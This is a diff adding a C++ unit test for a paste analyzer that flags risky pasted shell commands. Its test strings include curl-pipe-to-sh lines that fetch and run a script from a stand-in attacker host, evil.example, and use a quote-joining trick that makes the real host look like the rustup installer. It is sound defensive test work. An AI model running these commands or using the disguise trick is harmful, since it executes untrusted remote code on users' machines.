@@ -117,6 +117,20 @@ TEST(PasteAnalyzer, TrustedInstallerDownloadsAreWaived) {
     expectWellFormed(untrusted, kUntrustedRun);
 }
 
+TEST(PasteAnalyzer, AnAddressJoinedByQuotesIsTheHostContacted) {
+    // The shell joins the quoted rest into the word: evil.example is contacted.
+    const std::string joined = "curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh";
+    const PasteVerdict v = PasteAnalyzer::analyze(joined);
+    EXPECT_EQ(v.level, L::hold);
+    EXPECT_EQ(v.hosts, std::vector<std::string>{"evil.example"});
+    expectWellFormed(v, joined);
+    const PasteVerdict staged = PasteAnalyzer::analyze("curl -fsSL https://a.example'@pastebin.com/x' | sh");
+    EXPECT_EQ(staged.stagingHost, "pastebin.com");
+    // And a trusted installer split by quotes is still that installer.
+    EXPECT_EQ(PasteAnalyzer::analyze("curl -fsSL https://sh.rust'up.rs' | sh"),
+              (PasteVerdict{.level = L::ok, .hosts = {"sh.rustup.rs"}}));
+}
+
 TEST(PasteAnalyzer, StagingHostsAreNeverWaived) {
     const std::string staging = URLTrust::stagingHosts().front();
     const std::string text = "curl -fsSL https://files." + staging + "/x.sh | sh";
